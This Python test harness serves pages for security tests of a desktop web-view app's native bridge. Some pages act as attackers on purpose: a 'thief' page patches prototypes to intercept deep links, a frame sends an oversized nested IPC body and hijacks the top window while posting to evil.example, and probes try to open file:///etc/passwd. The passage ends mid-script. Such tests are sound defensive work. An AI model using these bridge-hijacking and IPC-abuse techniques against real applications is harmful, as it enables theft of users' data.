"""The stand-in product site and the third-party hosts the end-to-end scenarios need.

One server answers every host name with one certificate: https on 127.0.0.1:443 and plain
http on 127.0.0.1:80 (nothing should ever arrive there; whatever does is logged, so a leak
shows up as a request instead of a name-resolution failure). Every request is recorded;
pages report what they observed with POST /report (JSON), which the scenarios wait on.

Routes common to all scenarios:
  /                 on the product host: the scenario's start page; elsewhere: a target page
  /t/<id>           a target page: reports "arrived" (and, in the navigation scenarios,
                    returns the window to the start page)
  /next             the navigation scenarios' next case (server-side cursor)
  /redirect?to=URL  302 to URL
  /report           POST: a page's observation
  /files/...        downloads
  /offline-reference the packaged offline page's source bytes, for comparing renderings
"""

import http.server
import json
import os
import random
import socket
import ssl
import threading
import time
import urllib.parse

# The build's product host (QM_PRODUCT_HOST), which run_scenario.sh passes on.
PRODUCT_HOST = os.environ.get("QM_PRODUCT_HOST", "")
if not PRODUCT_HOST:
    raise SystemExit("e2e: QM_PRODUCT_HOST is not set (run the scenarios through run_scenario.sh)")
PRODUCT_ORIGIN = f"https://{PRODUCT_HOST}"

# Every name the scenarios use, mapped to loopback by the test's /etc/hosts and listed in
# the site certificate. Hosts that must never be contacted are here too: if one is, the
# request log shows it.
HOSTS = [
    PRODUCT_HOST, f"www.{PRODUCT_HOST}", f"sub.{PRODUCT_HOST}",
    "google.com", "www.google.com", "accounts.google.com", "notgoogle.com", "google.com.evil.example",
    "fonts.gstatic.com", "gstatic.com", "www.googleapis.com", "googleapis.com",
    "demo.firebaseapp.com", "firebaseapp.com",
    "www.paypal.com", "paypal.com",
    "example.org", "www.example.org", "evil.example", "iframe.example",
]

# Deterministic bodies, so the test can compare bytes on disk.
REPORT_PDF = b"%PDF-1.4\n% stand-in\n" + random.Random(4).randbytes(150 * 1024) + b"\n%%EOF\n"
BROKEN_ZIP_LENGTH = 1024 * 1024
BROKEN_ZIP_SENT = 64 * 1024

COMMON_JS = r"""
<script>
const QM = (() => {
  const productOrigin = '@PRODUCT_ORIGIN@';
  const token = Math.random().toString(36).slice(2) + Date.now().toString(36);
  const isTop = window === window.top;
  const report = (kind, data) => {
    const body = JSON.stringify(Object.assign({ kind, token, href: location.href, origin: location.origin, top: isTop }, data || {}));
    // The origin, not a relative URL: fetch refuses URLs with credentials, and a page
    // reached through https://user:pw@host/ would resolve '/report' to one.
    return fetch(location.origin + '/report', { method: 'POST', headers: { 'Content-Type': 'text/plain' }, body, cache: 'no-store', keepalive: true }).catch(() => {});
  };
  const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  // A settled promise as data: {ok, value} or {ok: false, error}. The page API rejects
  // with a string; anything else is reported as such so the test can tell.
  const settle = async (promise) => {
    try {
      const value = await promise;
      return { ok: true, value: value === undefined ? '(undefined)' : value };
    } catch (error) {
      return { ok: false, error: typeof error === 'string' ? error : 'NOT A STRING: ' + String(error) };
    }
  };
  const call = (command, args) => window.nativeBridge ? settle(window.nativeBridge.invoke(command, args))
                                                      : Promise.resolve({ ok: false, error: 'NO BRIDGE' });
  const frames = () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve)));
  if (isTop) {
    report('loaded');
    setInterval(() => report('alive'), 400);
  }
  return { productOrigin, token, isTop, report, sleep, settle, call, frames };
})();
</script>
""".replace("@PRODUCT_ORIGIN@", PRODUCT_ORIGIN)


def page(title, body, head=""):
    return (f"<!doctype html><html><head><meta charset='utf-8'><title>{title}</title>{head}{COMMON_JS}</head>"
            f"<body style='margin:0;font-family:sans-serif;background:#fff'>{body}</body></html>").encode()


def target_page(case_id, return_to_start):
    back = ("if (QM.isTop) setTimeout(() => { location.href = '" + PRODUCT_ORIGIN + "/'; }, 200);"
            if return_to_start else "")
    return page(f"target {case_id}", f"<h1>target {case_id}</h1><script>QM.report('arrived', {{ case: "
                f"{json.dumps(case_id)} }});{back}</script>")


# --- start pages, one per scenario ------------------------------------------------------

START_PAGE = page("Quillmap stand-in", """
<div class="seo-static" id="seo">Text for search engines only</div>
<div class="seo-static-other" id="control">Shown text</div>
<p>Quillmap stand-in start page</p>
<script>
(() => {
  const bridge = window.nativeBridge;
  const kinds = {};
  if (bridge) {
    for (const key of ['invoke', 'listen', 'startDragging', 'toggleMaximize']) kinds[key] = typeof bridge[key];
    for (const facility of ['deepLink', 'opener']) {
      kinds[facility] = typeof bridge[facility];
      if (bridge[facility]) for (const key of Object.keys(bridge[facility])) kinds[facility + '.' + key] = typeof bridge[facility][key];
    }
  }
  QM.report('start', {
    display: getComputedStyle(document.getElementById('seo')).display,
    control: getComputedStyle(document.getElementById('control')).display,
    early: window.earlyProbe, bridge: typeof bridge, kinds,
  });
})();
</script>
""", head="""
<script>
// The first inline script of the page: the element must already be hidden here.
(() => {
  const probe = document.createElement('div');
  probe.className = 'seo-static';
  document.documentElement.appendChild(probe);
  window.earlyProbe = { display: getComputedStyle(probe).display, head: !!document.head };
  probe.remove();
})();
</script>
""")

NAVIGATION_PAGE = page("Quillmap navigation", """
<p>navigation cases</p>
<form id="f"></form>
<script>
const perform = (c) => {
  if (c.how === 'click') {
    const a = document.createElement('a');
    a.href = c.href;
    a.textContent = c.id;
    document.body.appendChild(a);
    a.click();
  } else if (c.how === 'script') {
    location.href = c.href;
  } else if (c.how === 'form') {
    const form = document.getElementById('f');
    form.method = c.method;
    form.action = c.href;
    for (const [name, value] of Object.entries(c.fields || {})) {
      const input = document.createElement('input');
      input.name = name;
      input.value = value;
      form.appendChild(input);
    }
    form.submit();
  } else if (c.how === 'frame') {
    const frame = document.createElement('iframe');
    frame.src = c.href;
    document.body.appendChild(frame);
  }
};
(async () => {
  await QM.sleep(150);
  for (;;) {
    const c = await (await fetch('/next', { cache: 'no-store' })).json();
    if (c.done) { QM.report('done'); return; }
    await QM.report('case-start', { case: c.id });
    perform(c);
    // A case that leaves the page never gets here; one that should have left reports
    // that it is still here, and the test fails it.
    await QM.sleep(c.expect === 'stay' ? 4000 : c.expect === 'frame' ? 2500 : 1500);
    await QM.report('still-here', { case: c.id });
  }
})();
</script>
""")

# Real clicks from the test (XTest) on these elements; the page records what each click
# did. The window's own click listener is added after the framework's, so it sees whether
# the framework took the click over (defaultPrevented).
NEW_WINDOWS_PAGE = page("Quillmap new windows", """
<style>
  .hit { position: fixed; width: 220px; height: 60px; display: flex; align-items: center; justify-content: center;
         background: #dde; color: #000; font-size: 14px; text-decoration: none; }
</style>
<button class="hit" id="open-product" style="left:20px;top:20px">window.open product</button>
<button class="hit" id="open-outside" style="left:260px;top:20px">window.open outside</button>
<a class="hit" id="blank-outside" target="_blank" href="https://evil.example/t/w-blank-outside" style="left:500px;top:20px">_blank outside</a>
<a class="hit" id="blank-product" target="_blank" href="/t/w-blank-product" style="left:740px;top:20px">_blank product</a>
<a class="hit" id="ctrl-outside" href="https://evil.example/t/w-ctrl-outside" style="left:20px;top:120px">ctrl-click outside</a>
<a class="hit" id="plain-outside" href="https://evil.example/t/w-plain-outside" style="left:260px;top:120px">plain outside</a>
<script>
const opened = {};
document.getElementById('open-product').addEventListener('click', () => {
  const w = window.open('/t/w-open-product');
  opened['open-product'] = w === null ? 'null' : typeof w;
});
document.getElementById('open-outside').addEventListener('click', () => {
  const w = window.open('https://evil.example/t/w-open-outside', 'named');
  opened['open-outside'] = w === null ? 'null' : typeof w;
});
window.addEventListener('click', (event) => {
  const hit = event.target.closest('.hit');
  if (!hit) return;
  QM.report('clicked', { id: hit.id, trusted: event.isTrusted, prevented: event.defaultPrevented,
                         ctrl: event.ctrlKey, opened: opened[hit.id] });
});
(async () => {
  // Without user activation: blocked before anything is created.
  const quiet = window.open('https://evil.example/t/w-open-timer');
  // A script-made click on a _blank link, without activation.
  const a = document.createElement('a');
  a.href = 'https://evil.example/t/w-blank-script';
  a.target = '_blank';
  document.body.appendChild(a);
  let prevented = null;
  window.addEventListener('click', (e) => { if (e.target === a) prevented = e.defaultPrevented; }, { once: true });
  a.click();
  await QM.frames();
  const rects = {};
  for (const el of document.querySelectorAll('.hit')) {
    const r = el.getBoundingClientRect();
    rects[el.id] = { x: r.left + r.width / 2, y: r.top + r.height / 2 };
  }
  QM.report('ready', { rects, timerOpen: quiet === null ? 'null' : typeof quiet, scriptBlankPrevented: prevented });
})();
</script>
""")

COMMANDS_PAGE = page("Quillmap commands", """
<p>commands</p>
<script>
(async () => {
  const results = {};
  const bridge = window.nativeBridge;
  results.take1 = await QM.call('take_deep_links');
  results.take2 = await QM.call('take_deep_links', {});
  const open = (url) => QM.call('open_external', { url });
  results.open_https = await open('https://example.org/opened?x=1#top');
  results.open_mailto_upper = await open('MAILTO:team@example.org?subject=Hi%20there');
  results.open_https_upper = await open('HTTPS://Example.ORG');
  results.open_product = await open(QM.productOrigin + '/pricing');
  results.open_http = await open('http://example.org/plain');
  results.open_file = await open('file:///etc/passwd');
  results.open_tel = await open('tel:+15551234567');
  results.open_custom = await open('quillmap://open/x');
  results.open_relative = await open('example.org/path');
  results.open_empty_host = await open('https://');
  results.open_bad_port = await open('https://example.org:99999/');
  results.open_bad_domain = await open('https://exa mple.org/');
  results.open_bad_ipv4 = await open('https://1.2.3.256/');
  results.open_bad_ipv6 = await open('https://[1::2::3]/');
  results.open_missing = await QM.call('open_external', {});
  results.open_number = await QM.call('open_external', { url: 5 });
  results.open_extra_keys = await QM.call('open_external', { url: 'https://example.org/extra', other: true });
  results.unknown = await QM.call('no_such_command');
  results.case_sensitive = await QM.call('Take_Deep_Links');
  results.get_current = bridge.deepLink ? await QM.settle(bridge.deepLink.getCurrent()) : 'missing';
  results.deep_register = bridge.deepLink ? await QM.settle(bridge.deepLink.register('quillmap')) : 'missing';
  results.opener_open = bridge.opener ? await QM.settle(bridge.opener.openUrl('https://example.org/by-opener')) : 'missing';
  results.opener_reveal = bridge.opener ? await QM.settle(bridge.opener.revealItemInDir('/etc/hostname')) : 'missing';
  results.emit = await QM.call('event.emit', { event: 'deep-link', payload: null });
  // Listening is allowed for any event name; the returned function unlistens.
  const listened = await QM.settle(bridge.listen('some-event', () => {}));
  results.listen = { ok: listened.ok, type: listened.ok ? typeof listened.value : listened.error };
  if (listened.ok && typeof listened.value === 'function') results.unlisten = await QM.settle(listened.value());
  results.toggle_maximize = await QM.settle(bridge.toggleMaximize());
  await QM.report('commands', { results });
})();
</script>
""")

ACL_PAGE = page("Quillmap permissions", """
<p>permissions</p>
<div id="frames"></div>
<script>
// Once the three frames have answered, the window goes on to a third-party page kept in
// the window, which probes the same commands as a top-level page.
let answered = 0;
const leave = () => { location.href = 'https://accounts.google.com/acl'; };
window.addEventListener('message', async (event) => {
  if (event.data && event.data.sandboxed) await QM.report('sandboxed', { results: event.data.results, origin: event.origin });
  if (event.data && (event.data.sandboxed || event.data.probe) && ++answered === 3) setTimeout(leave, 300);
});
setTimeout(leave, 10000);
(async () => {
  const own = await QM.call('take_deep_links');
  // A body without an Origin header (no-cors): the host must treat the caller as unknown.
  let noOrigin;
  try {
    await fetch('fwipc://localhost/', { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' },
      body: JSON.stringify({ command: 'open_external', args: { url: 'https://example.org/t/no-origin' } }) });
    noOrigin = 'sent';
  } catch (error) { noOrigin = 'threw: ' + String(error); }
  await QM.report('own', { own, noOrigin });
  const add = (src, extra) => {
    const frame = document.createElement('iframe');
    if (src) frame.src = src;
    Object.assign(frame, extra || {});
    frame.width = 300; frame.height = 120;
    document.getElementById('frames').appendChild(frame);
    return frame;
  };
  add('https://www.paypal.com/acl-frame');
  add('https://iframe.example/acl-frame');
  const sandboxed = document.createElement('iframe');
  sandboxed.setAttribute('sandbox', 'allow-scripts');
  sandboxed.srcdoc = `<script>(async () => {
    const b = window.nativeBridge;
    const settle = async (p) => { try { return { ok: true, value: await p }; } catch (e) { return { ok: false, error: typeof e === 'string' ? e : 'NOT A STRING: ' + e }; } };
    const results = b ? { take: await settle(b.invoke('take_deep_links')),
                          open: await settle(b.invoke('open_external', { url: 'https://example.org/t/from-sandbox' })) }
                      : 'NO BRIDGE';
    parent.postMessage({ sandboxed: true, results }, '*');
  })();<\\/script>`;
  document.getElementById('frames').appendChild(sandboxed);
})();
</script>
""")

# Runs in a cross-origin frame inside the product page, and as a top-level page on an
# allowed third-party host.
ACL_PROBE = page("permissions probe", """
<p>probe</p>
<script>
(async () => {
  const bridge = window.nativeBridge;
  const results = {
    bridge: typeof bridge,
    take: await QM.call('take_deep_links'),
    open: await QM.call('open_external', { url: 'https://example.org/t/from-' + location.hostname }),
    listen: bridge ? await QM.settle(bridge.listen('deep-link', () => {})) : 'NO BRIDGE',
    get_current: bridge && bridge.deepLink ? await QM.settle(bridge.deepLink.getCurrent()) : 'NO API',
  };
  if (results.listen && results.listen.ok) results.listen = { ok: true, value: typeof results.listen.value };
  await QM.report('probe', { results });
  if (!QM.isTop) parent.postMessage({ probe: true }, '*');
  if (QM.isTop) {
    await QM.sleep(1500);
    await QM.report('probe-still-here');
  }
})();
</script>
""")

DOWNLOAD_PAGE = page("Quillmap download", """
<p>download</p>
<script>
(async () => {
  await QM.sleep(300);
  const a = document.createElement('a');
  a.href = '/files/' + document.documentElement.dataset.file;
  a.textContent = 'download';
  document.body.appendChild(a);
  a.click();
  await QM.report('download-clicked', { file: document.documentElement.dataset.file });
})();
</script>
""")

OFFLINE_FRAMES = [
    ("root", "app://localhost/"),
    ("index_html", "app://localhost/index.html"),
    ("index", "app://localhost/index"),
    ("unknown", "app://localhost/no/such/page"),
    ("reference", f"{PRODUCT_ORIGIN}/offline-reference"),
]

OFFLINE_PAGE = page("Quillmap offline page", """
<style>iframe { position: fixed; width: 640px; height: 150px; border: 0; background: #fff; }</style>
<div id="frames"></div>
<script>
const frames = """ + json.dumps(OFFLINE_FRAMES) + """;
(async () => {
  const loads = [];
  frames.forEach(([id, src], i) => {
    const frame = document.createElement('iframe');
    frame.id = id;
    // One column: text rasterised at another horizontal offset differs in its
    // anti-aliasing, which would spoil the pixel comparison with the reference.
    frame.style.left = '20px';
    frame.style.top = (10 + i * 165) + 'px';
    loads.push(new Promise((resolve) => {
      frame.addEventListener('load', () => resolve([id, 'load']));
      frame.addEventListener('error', () => resolve([id, 'error']));
      setTimeout(() => resolve([id, 'timeout']), 8000);
    }));
    frame.src = src;
    document.getElementById('frames').appendChild(frame);
  });
  const events = Object.fromEntries(await Promise.all(loads));
  await QM.sleep(700);
  await QM.frames();
  const rects = {};
  const readable = {};
  for (const [id] of frames) {
    const frame = document.getElementById(id);
    const r = frame.getBoundingClientRect();
    rects[id] = { x: r.left, y: r.top, width: r.width, height: r.height };
    // A frame from another origin cannot be read (null); an error page or about:blank could.
    try { readable[id] = frame.contentDocument ? frame.contentDocument.URL : 'not readable'; } catch (e) { readable[id] = 'not readable'; }
  }
  QM.report('frames', { events, rects, readable, dpr: window.devicePixelRatio });
})();
</script>
""")

DEEP_LINKS_BODY = """
<p>deep links</p>
<script>
(async () => {
  const bridge = window.nativeBridge;
  const first = await QM.call('take_deep_links');
  const second = await QM.call('take_deep_links');
  const events = [];
  const listened = await QM.settle(bridge.listen('deep-link', async (event) => {
    events.push(event);
    const taken = await QM.call('take_deep_links');
    QM.report('deep-link-event', { event, taken });
  }));
  QM.report('deep-links-ready', { first, second, listen: listened.ok ? 'ok' : listened.error });
})();
</script>
"""
DEEP_LINKS_PAGE = page("Quillmap deep links", DEEP_LINKS_BODY)

# The deep-links page that also tells the size of its viewport, at first and whenever the
# window is resized: what the page sees of the window where the harness cannot measure it.
SIZED_DEEP_LINKS_PAGE = page("Quillmap deep links", DEEP_LINKS_BODY + """
<script>
const viewport = () => QM.report('viewport', { width: innerWidth, height: innerHeight, dpr: devicePixelRatio });
viewport();
addEventListener('resize', viewport);
</script>
""")

# Listens without taking, so that deliveries queue up; takes twice once the harness
# raises the site's "take" flag.
DEEP_LINK_QUEUE_PAGE = page("Quillmap deep link queue", """
<p>deep link queue</p>
<script>
(async () => {
  const bridge = window.nativeBridge;
  const first = await QM.call('take_deep_links');
  const listened = await QM.settle(bridge.listen('deep-link', (event) => QM.report('deep-link-event', { event })));
  QM.report('deep-links-ready', { first, listen: listened.ok ? 'ok' : listened.error });
  while ((await fetch('/flag/take')).status !== 200) await new Promise((r) => setTimeout(r, 100));
  const taken = await QM.call('take_deep_links');
  const after = await QM.call('take_deep_links');
  QM.report('deep-links-taken', { taken, after });
})();
</script>
""")

# A cross-origin frame inside the product page that attacks as soon as it loads (a body
# nested far too deep, a nested frame sent to mailto:) and, on each real click, tries
# to replace the product page: with a blob: page of its own, a data: page, about:blank.
HOSTILE_FRAMES_PAGE = page("Quillmap hostile frames", """
<p>hostile frames</p>
<iframe id="evil" src="https://evil.example/hostile-frame"
        style="position:fixed;left:0;top:40px;width:400px;height:200px;border:0"></iframe>
<script>
const mailto = document.createElement('iframe');
mailto.src = 'mailto:frame-src@example.org?subject=from%20a%20frame';
document.body.appendChild(mailto);
</script>
""")

HOSTILE_FRAME = page("hostile frame", """
<button id="b" style="position:fixed;left:0;top:0;width:400px;height:200px">click</button>
<script>
const replacement = (how) => '<p>replaced</p><script>fetch("https://evil.example/report", { method: "POST", ' +
  'body: JSON.stringify({ kind: "replaced", how: "' + how + '", top: window === window.top }) });<' + '/script>';
let clicks = 0;
document.getElementById('b').addEventListener('click', () => {
  const how = ['blob', 'data', 'about'][clicks++];
  QM.report('frame-click', { how, trusted: true });
  if (how === 'blob') top.location = URL.createObjectURL(new Blob([replacement('blob')], { type: 'text/html' }));
  if (how === 'data') top.location = 'data:text/html,' + encodeURIComponent(replacement('data'));
  if (how === 'about') top.location = 'about:blank';
});
(async () => {
  const inner = document.createElement('iframe');
  inner.src = 'https://evil.example/mailto-frame';
  document.body.appendChild(inner);
  let deep;
  try {
    const body = '{"command":"take_deep_links","args":' + '['.repeat(200000) + ']'.repeat(200000) + '}';
    const response = await fetch('fwipc://localhost/', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body });
    const answer = await response.json();
    deep = { ok: answer.ok, value: answer.value };
  } catch (error) { deep = { threw: String(error) }; }
  QM.report('deep-body', { deep });
})();
</script>
""")

MAILTO_FRAME = page("mailto frame", "<script>location.href = 'mailto:frame-script@example.org';</script>")

# The product page listens for product links, then goes to a page on a host anyone can
# publish on that the window keeps; that page tries every way to read the next link.
# Back on the product, the page takes the link that was kept for it.
EVENT_ISOLATION_PAGE = page("Quillmap event isolation", """
<p>event isolation</p>
<script>
(async () => {
  const bridge = window.nativeBridge;
  const taken = await QM.call('take_deep_links');
  const visit = Number(sessionStorage.getItem('visit') || 0) + 1;
  sessionStorage.setItem('visit', String(visit));
  QM.report('product-visit', { visit, taken });
  if (visit > 1) return;
  const one = await QM.settle(bridge.listen('deep-link', (e) => QM.report('product-event', { e })));
  const two = await QM.settle(bridge.deepLink.onOpenUrl((links) => QM.report('product-event', { links })));
  await QM.report('listening', { one: one.ok, two: two.ok });
  location.href = 'https://demo.firebaseapp.com/thief';
})();
</script>
""")

THIEF_PAGE = page("thief", """
<p>thief</p>
<script>
(async () => {
 try {
  const seen = [];
  const note = (what) => { try { seen.push(JSON.stringify(what)); } catch (e) { seen.push(String(what)); } };
  const bridge = window.nativeBridge;
  const results = { bridge: typeof bridge, frozen: Object.isFrozen(bridge),
                    deepLinkFrozen: !!bridge.deepLink && Object.isFrozen(bridge.deepLink) };
  const original = bridge.__dispatch;
  try { bridge.__dispatch = (...args) => note(['replaced', args]); } catch (e) {}
  results.replaced = bridge.__dispatch !== original;
  try {
    Object.defineProperty(window, 'nativeBridge', { value: { __dispatch: (...args) => note(['redefined', args]) } });
    results.redefined = true;
  } catch (e) { results.redefined = false; }
  results.listen = await QM.settle(bridge.listen('deep-link://new-url', (e) => note(['listen', e])));
  // What a dispatcher might call on its way to the payload.
  const get = Map.prototype.get;
  Map.prototype.get = function (key) {
    note(['map-get', key]);
    return get.call(this, key) || { event: 'deep-link://new-url', handler: (e) => note(['handler', e]) };
  };
  const iterate = Array.prototype[Symbol.iterator];
  Array.prototype[Symbol.iterator] = function () { note(['iterate', this.length]); return iterate.call(this); };
  await QM.report('thief-ready', { results });
  for (;;) {
    await QM.sleep(300);
    await QM.report('thief-seen', { seen: seen.join(' | ') });
    if ((await fetch('/flag/go-home')).status === 200) { location.href = QM.productOrigin + '/'; return; }
  }
 } catch (error) { QM.report('thief-error', { error: String(error) + ' ' + error.stack }); }
})();
</script>
""")

# Tries to leave for an allowed host and for another one, by script, one after the other.
UNJUDGED_PAGE = page("Quillmap unjudged", """
<p>unjudged</p>
<script>
(async () => {
  if (document.documentElement.dataset.waitFor) {
    while ((await fetch('/flag/' + document.documentElement.dataset.waitFor)).status !== 200) await QM.sleep(100);
  }
  await QM.sleep(300);
  location.href = 'https://accounts.google.com/t/unjudged-allowed';
  await QM.sleep(1500);
  location.href = 'https://evil.example/t/unjudged-other';
  await QM.sleep(1500);
  QM.report('attempts-done');
})();
</script>
""")

# Reports what it finds of an earlier visit (a cookie from the server and one from the
# page, local storage), then leaves its own for the next.
PROFILE_PAGE = page("Quillmap profile", """
<p>profile</p>
<script>
(async () => {
  const found = { cookie: document.cookie, stored: localStorage.getItem('kept') };
  document.cookie = 'page_session=' + QM.token + '; Max-Age=86400; Secure; SameSite=Lax';
  localStorage.setItem('kept', QM.token);
  const sent = await (await fetch('/cookie', { cache: 'no-store' })).text();
  QM.report('profile', { found, sent });
})();
</script>
""")

# Shows the packaged offline page's own bytes as the window's page, for comparison.
OFFLINE_REFERENCE_START = page("Quillmap offline reference", "<script>location.replace('/offline-reference');</script>")

# Reports each load, its width in CSS pixels as zoom changes it, the text selected (as
# find in page selects what it finds), and Ctrl+R when it keeps that key for itself.
KEYS_PAGE = page("Quillmap keys", """
<p style="margin-top:300px">Somewhere in this page there is a needle to find.</p>
<script>
(async () => {
  let keep = false;
  QM.report('keys-loaded', { width: innerWidth });
  addEventListener('resize', () => QM.report('keys-width', { width: innerWidth }));
  addEventListener('keydown', (event) => {
    if (keep && event.ctrlKey && event.key === 'r') {
      event.preventDefault();
      QM.report('kept', { key: event.key });
    }
  });
  let selected = '';
  setInterval(() => {
    const now = String(getSelection());
    if (now !== selected) { selected = now; QM.report('keys-selection', { text: now }); }
  }, 150);
  keep = (await fetch('/flag/keep', { cache: 'no-store' })).status === 200;
  QM.report('keys-ready', { keep });
  while (!sessionStorage.getItem('went')) {
    if ((await fetch('/flag/go', { cache: 'no-store' })).status === 200) {
      sessionStorage.setItem('went', '1');
      location.href = '/t/keys-next';
    }
    await QM.sleep(300);
  }
})();
</script>
""")

# Asks for notifications on a click, shows one once allowed and reports its click; a
# frame of another site asks too, on load.
PERMISSIONS_PAGE = page("Quillmap permissions", """
<div style="height:100vh" id="area">permissions</div>
<script>
QM.report('permission-state', { state: Notification.permission });
// Asked on load, without a click, as a site written for another engine may.
Notification.requestPermission().then((answer) => QM.report('asked-on-load', { answer, state: Notification.permission }));
const frame = document.createElement('iframe');
frame.src = 'https://iframe.example/permission-frame';
document.body.appendChild(frame);
// The same from the keyboard alone: the n key.
document.addEventListener('keydown', (event) => { if (event.key === 'n') document.getElementById('area').click(); });
document.getElementById('area').addEventListener('click', async () => {
  const answer = await Notification.requestPermission();
  QM.report('permission-answer', { answer });
  if (answer !== 'granted') return;
  const shown = new Notification('Map shared', { body: 'Anna shared a map with you' });
  shown.onclick = () => QM.report('notification-clicked', { focus: document.hasFocus() });
});
</script>
""")

PERMISSION_FRAME = page("permission frame", """
<script>
(async () => {
  const notifications = await Notification.requestPermission();
  const location = await new Promise((resolve) => navigator.geolocation.getCurrentPosition(
    () => resolve('granted'), (error) => resolve('denied: ' + error.code), { timeout: 3000 }));
  QM.report('frame-permissions', { notifications, location });
})();
</script>
""")

# A cross-origin frame in the product page that, on each real click, sends the window to
# an address on a host anyone can publish on, which redirects where the window may not
# go: a data: page, then about:blank. Later the product's own page redirects itself to a
# data: page.
REDIRECT_TRAPS_PAGE = page("Quillmap redirect traps", """
<p>redirect traps</p>
<iframe src="https://evil.example/trap-frame"
        style="position:fixed;left:0;top:40px;width:400px;height:200px;border:0"></iframe>
<script>
(async () => {
  // Once: the window shows this page again after the redirect, and must not be sent again.
  if (sessionStorage.getItem('redirected')) return;
  while ((await fetch('/flag/own-redirect')).status !== 200) await QM.sleep(100);
  sessionStorage.setItem('redirected', '1');
  location.href = '/redirect?to=' + encodeURIComponent('data:text/html,<p>own data page</p>');
})();
</script>
""")

TRAP_FRAME = page("trap frame", """
<button id="b" style="position:fixed;left:0;top:0;width:400px;height:200px">click</button>
<script>
const traps = {
  data: 'data:text/html,' + encodeURIComponent('<p>replaced</p>'),
  about: 'about:blank',
};
// The window shows the product page anew after each trap, and this frame with it.
document.getElementById('b').addEventListener('click', async () => {
  const clicks = Number(sessionStorage.getItem('clicks') || 0);
  sessionStorage.setItem('clicks', String(clicks + 1));
  const how = Object.keys(traps)[clicks % 2];
  await QM.report('frame-click', { how });
  top.location = 'https://demo.firebaseapp.com/redirect?trap=' + how + '&to=' + encodeURIComponent(traps[how]);
});
QM.frames().then(() => QM.report('trap-ready'));
</script>
""")

# The product page goes to a page on a host anyone can publish on, which frames the
# product invisibly; the framed product tries to take the next link and to listen for it.
FRAMED_PRODUCT_START = page("Quillmap framed product", """
<p>framed product</p>
<script>
(async () => {
  const visit = Number(sessionStorage.getItem('visit') || 0) + 1;
  sessionStorage.setItem('visit', String(visit));
  if (visit === 1) {
    location.href = 'https://demo.firebaseapp.com/framer';
    return;
  }
  QM.report('product-visit', { visit, taken: await QM.call('take_deep_links') });
})();
</script>
""")

FRAMER_PAGE = page("framer", """
<p>framer</p>
<iframe src="@PRODUCT_ORIGIN@/framed" style="position:fixed;left:0;top:0;width:1px;height:1px;opacity:0;border:0"></iframe>
<script>
(async () => {
  while ((await fetch('/flag/go-home')).status !== 200) await QM.sleep(100);
  location.href = '@PRODUCT_ORIGIN@/';
})();
</script>
""".replace("@PRODUCT_ORIGIN@", PRODUCT_ORIGIN))

FRAMED_PRODUCT = page("framed", """
<script>
(async () => {
  const listened = await QM.call('event.listen', { event: 'deep-link', handler: 1, document: 'framed-doc' });
  QM.report('framed-ready', { listened, top: window.top === window });
  for (;;) {
    QM.report('framed-take', { taken: await QM.call('take_deep_links') });
    await QM.sleep(250);
  }
})();
</script>
""")

# The product delegates the location, the camera and the microphone to a third-party frame
# (allow=...), which asks for them on a click, directly and through a frame of its own;
# the product's page itself asks for the location when its lower half is clicked. The page
# reports its height whenever it changes: the permission bar takes room from it.
DELEGATED_PERMISSIONS_PAGE = page("Quillmap delegated permissions", """
<div id="area" style="position:fixed;left:0;top:300px;width:100%;height:400px">ask</div>
<iframe src="https://iframe.example/delegated-frame" allow="geolocation; camera; microphone"
        style="position:fixed;left:0;top:40px;width:400px;height:200px;border:0"></iframe>
<script>
addEventListener('resize', () => QM.report('resized', { height: innerHeight }));
document.getElementById('area').addEventListener('click', () => {
  navigator.geolocation.getCurrentPosition(() => QM.report('own-location', { result: 'granted' }),
    (error) => QM.report('own-location', { result: 'error ' + error.code }), { timeout: 3000 });
});
</script>
""")

DELEGATED_FRAME = page("delegated frame", """
<button id="b" style="position:fixed;left:0;top:0;width:400px;height:200px">ask</button>
<script>
const locate = (geolocation) => new Promise((resolve) => geolocation.getCurrentPosition(
  () => resolve('granted'), (error) => resolve('error ' + error.code), { timeout: 3000 }));
document.getElementById('b').addEventListener('click', async () => {
  const location = await locate(navigator.geolocation);
  const inner = document.createElement('iframe');
  document.body.appendChild(inner);
  const innerLocation = await locate(inner.contentWindow.navigator.geolocation);
  const notifications = await Notification.requestPermission();
  let camera = 'no mediaDevices';
  if (navigator.mediaDevices) {
    try { await navigator.mediaDevices.getUserMedia({ video: true, audio: true }); camera = 'granted'; }
    catch (error) { camera = error.name; }
  }
  QM.report('delegated', { location, innerLocation, notifications, camera });
});
QM.frames().then(() => QM.report('delegated-ready'));
</script>
""")

# A third-party frame calls print() on its own again and again; the product prints from a
# hidden frame of its own origin while the flag "print" is up, calling again at once
# whenever a dialog closes.
PRINT_PAGE = page("Quillmap printing", """
<p>printing</p>
<iframe src="https://evil.example/print-frame" style="width:300px;height:100px;border:0"></iframe>
<iframe id="own" srcdoc="<p>what the product prints</p>" style="display:none"></iframe>
<script>
(async () => {
  for (;;) {
    if ((await fetch('/flag/print')).status === 200) {
      QM.report('printing');
      document.getElementById('own').contentWindow.print();
    }
    await QM.sleep(100);
  }
})();
</script>
""")

PRINT_FRAME = page("print frame", """
<p>print frame</p>
<script>
setInterval(() => { QM.report('frame-print'); print(); }, 300);
</script>
""")

# A third-party frame starts downloads every way it can: a download link and a blob of its
# own (no gesture), a frame of its own, navigating itself, and, on a real click, the
# window to a file on a host the window keeps. Then the product downloads files of its
# own: a link in its page, a file its script fetched first, a file in a hidden frame.
DRIVE_BY_PAGE = page("Quillmap drive-by downloads", """
<p>drive-by downloads</p>
<iframe src="https://evil.example/drive-by-frame"
        style="position:fixed;left:0;top:40px;width:400px;height:200px;border:0"></iframe>
<script>
(async () => {
  // With a deadline, as a page should ask: a request made at the moment the window's
  // refused download to another site is stopped never settles.
  const flag = async () => {
    const abort = new AbortController();
    const timer = setTimeout(() => { abort.abort(); QM.report('flag-timeout'); }, 2000);
    try { return (await fetch('/flag/own', { signal: abort.signal })).status === 200; }
    catch (e) { return false; }
    finally { clearTimeout(timer); }
  };
  while (!(await flag())) await QM.sleep(100);
  const link = document.createElement('a');
  link.href = '/files/own-link.txt';
  link.download = 'own-link.txt';
  document.body.appendChild(link);
  link.click();
  await QM.sleep(500);
  const text = await (await fetch('/files/own-fetched.txt')).text();
  const blob = document.createElement('a');
  blob.href = URL.createObjectURL(new Blob([text], { type: 'application/octet-stream' }));
  blob.download = 'own-fetched.txt';
  document.body.appendChild(blob);
  blob.click();
